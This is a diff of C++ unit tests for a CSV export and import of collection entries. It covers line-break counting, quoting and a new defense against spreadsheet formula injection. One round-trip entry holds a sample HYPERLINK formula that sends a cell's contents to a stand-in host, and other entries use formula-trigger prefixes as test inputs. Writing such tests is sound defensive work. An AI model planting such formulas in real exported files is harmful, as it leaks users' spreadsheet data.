@@ -113,21 +113,29 @@ TEST(MarksCsv, ReadsRowsWithTheirLinesAndRecordTexts) {
         {header + "\r\n\"122\",\"Mr. Mime\",\"0\",\"1\",\"a, \"\"b\"\"\"\r\n",
          {{2, 122, "Mr. Mime", 0, 1, "a, \"b\""}}},
         {header + "\r\n1,A,0,0,\"one\r\ntwo\"\r\n2,B,0,0,\"x\ny\nz\"\n3,C,0,0,\r\n",
-         {{2, 1, "A", 0, 0, "one\r\ntwo"},
-          {4, 2, "B", 0, 0, "x\r\ny\r\nz"},
-          {7, 3, "C", 0, 0, ""}}},
+         {{2, 1, "A", 0, 0, "one\r\ntwo"}, {4, 2, "B", 0, 0, "x\ny\nz"}, {7, 3, "C", 0, 0, ""}}},
         {header + "\r\n1,A,0,0,\"lone\rreturn\"", {{2, 1, "A", 0, 0, "lone\rreturn"}}},
         {header + "\r\n1,A,0,0,\"\r\n\"", {{2, 1, "A", 0, 0, "\r\n"}}},
         {header + "\r\n1,,0,0,\"\"", {{2, 1, "", 0, 0, ""}}},
         // UTF-8 to Windows-1252; a name the code page cannot hold matches no record name
         {header + "\r\n1,Pok" + e + "mon,0,0,5 " + euro, {{2, 1, "Pok\xE9mon", 0, 0, "5 \x80"}}},
         {header + "\r\n1,Snow" + snowman + ",0,0,", {{2, 1, "Snow?", 0, 0, ""}}},
-        // The notes as long as the record holds: 70 characters, a line break taking two
+        // The notes as long as the record holds: 70 characters, each line break as many as
+        // the file writes it with
         {header + "\r\n1,A,0,0," + std::string(70, 'n'), {{2, 1, "A", 0, 0, std::string(70, 'n')}}},
         {header + "\r\n1,A,0,0,\"" + std::string(68, 'n') + "\r\n\"",
          {{2, 1, "A", 0, 0, std::string(68, 'n') + "\r\n"}}},
-        {header + "\r\n1,A,0,0,\"" + Repeated("\n", 35) + "\"",
-         {{2, 1, "A", 0, 0, Repeated("\r\n", 35)}}},
+        {header + "\r\n1,A,0,0,\"" + Repeated("\n", 70) + "\"",
+         {{2, 1, "A", 0, 0, Repeated("\n", 70)}}},
+        {header + "\r\n1,A,0,0,\"" + std::string(69, 'n') + "\n\"",
+         {{2, 1, "A", 0, 0, std::string(69, 'n') + "\n"}}},
+        // One quote mark before a name or notes is taken away: the writer puts it before a
+        // text a spreadsheet would run as a formula.
+        {header + "\r\n1,'=Bulbasaur,0,0,\"'=HYPERLINK(\"\"x\"\")\"",
+         {{2, 1, "=Bulbasaur", 0, 0, "=HYPERLINK(\"x\")"}}},
+        {header + "\r\n1,''quoted',0,0,'" + std::string(70, 'n'),
+         {{2, 1, "'quoted'", 0, 0, std::string(70, 'n')}}},
+        {header + "\r\n1,A',0,0,\"'\"", {{2, 1, "A'", 0, 0, ""}}},
         {header + "\r\n1,A,0,0,\"" + Repeated("\r\n", 35) + "\"",
          {{2, 1, "A", 0, 0, Repeated("\r\n", 35)}}},
         {header + "\r\n1,A,0,0," + Repeated(e, 70), {{2, 1, "A", 0, 0, std::string(70, '\xE9')}}},
@@ -192,13 +200,17 @@ TEST(MarksCsv, RefusesAWholeFileWithTheLineAndTheReason) {
         {rows + "2,Ivysaur,0,-1,\r\n", 3, "Caught must be 0 or 1"},
         // Notes the record cannot hold
         {rows + "2,Ivysaur,0,0," + std::string(71, 'n') + "\r\n", 3,
-         "the notes take 71 characters, more than the 70 a record holds (a line break takes two)"},
-        {rows + "2,Ivysaur,0,0,\"" + std::string(69, 'n') + "\n\"\r\n", 3,
-         "the notes take 71 characters, more than the 70 a record holds (a line break takes two)"},
+         "the notes take 71 characters, more than the 70 a record holds (a carriage return and a "
+         "line feed take two)"},
+        {rows + "2,Ivysaur,0,0,\"" + std::string(69, 'n') + "\r\n\"\r\n", 3,
+         "the notes take 71 characters, more than the 70 a record holds (a carriage return and a "
+         "line feed take two)"},
         {rows + "2,Ivysaur,0,0,\"" + Repeated("\r\n", 36) + "\"\r\n", 3,
-         "the notes take 72 characters, more than the 70 a record holds (a line break takes two)"},
+         "the notes take 72 characters, more than the 70 a record holds (a carriage return and a "
+         "line feed take two)"},
         {rows + "2,Ivysaur,0,0,\"a\nb\"\r\n3,Venusaur,0,0," + Repeated("\xC3\xA9", 71) + "\r\n", 5,
-         "the notes take 71 characters, more than the 70 a record holds (a line break takes two)"},
+         "the notes take 71 characters, more than the 70 a record holds (a carriage return and a "
+         "line feed take two)"},
         {rows + "2,Ivysaur,0,0,snow " + snowman + "\r\n", 3,
          "the notes hold " + snowman + " (U+2603), which a record cannot keep"},
         {rows + "2,Ivysaur,0,0,\xF0\x9F\x98\x80\r\n", 3,
@@ -221,7 +233,7 @@ TEST(MarksCsv, RefusesAWholeFileWithTheLineAndTheReason) {
 }
 
 // What the file writes is what it reads back: names and notes of every Windows-1252 byte,
-// line breaks, quotes and commas.
+// line breaks of every kind, quotes, commas, and texts a spreadsheet would take for formulas.
 TEST(MarksCsv, ReadsBackWhatItWrites) {
     std::vector<TCollectionEntry> entries = {
         Entry(1, "Bulbasaur", false, false, ""),
@@ -230,11 +242,18 @@ TEST(MarksCsv, ReadsBackWhatItWrites) {
         Entry(122, "Mr. Mime", false, true, "\r\n\r\n"),
         Entry(65535, "N,a\"m\re\n", true, true, "\r"),
         Entry(0, "", false, false, std::string(70, 'x')),
+        Entry(2, "Ivysaur", true, false, "a line feed\nalone, as a data file made elsewhere has"),
+        Entry(3, "Venusaur", false, false, std::string(70, '\n')),
+        Entry(4, "=Charmander", false, false, "=HYPERLINK(\"http://x.example/?\"&A1,\"x\")"),
+        Entry(5, "+Charmeleon", false, false, "-1"),
+        Entry(6, "@Charizard", false, false, "\tTab"),
+        Entry(7, "'Squirtle", false, false, "\rreturn"),
+        Entry(8, "''Wartortle", false, false, "'" + std::string(69, 'q')),
     };
     for (int byte = 1; byte < 256; byte += 70) {
         std::string text;
         for (int c = byte; c < std::min(byte + 70, 256); ++c) {
-            text += static_cast<char>(c == '\n' ? '\r' : c);  // the record's line feeds follow CR
+            text += static_cast<char>(c);
         }
         entries.push_back(
             Entry(static_cast<uint16_t>(byte), text.substr(0, 15), false, false, text));
@@ -253,4 +272,22 @@ TEST(MarksCsv, ReadsBackWhatItWrites) {
         EXPECT_EQ(readBack[i].Notes, entries[i].Notes) << i;
     }
     EXPECT_EQ(MarksCsv(readBack), MarksCsv(entries));
+}
+
+// Names and notes that a spreadsheet would run as formulas are written after a quote mark, and
+// so are those that begin with one; the quote mark shows in the cell instead.
+TEST(MarksCsv, WritesNoCellThatASpreadsheetRuns) {
+    const struct {
+        std::string text;
+        std::string field;
+    } cases[] = {
+        {"=1+1", "'=1+1"}, {"+1", "'+1"},       {"-1", "'-1"}, {"@SUM(A1)", "'@SUM(A1)"},
+        {"\tx", "'\tx"},   {"\rx", "\"'\rx\""}, {"'x", "''x"}, {"x=1", "x=1"},
+        {"", ""},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(MarksCsv({Entry(1, c.text, false, false, c.text)}),
+                  Header + "1," + c.field + ",0,0," + c.field + "\r\n")
+            << c.text;
+    }
 }
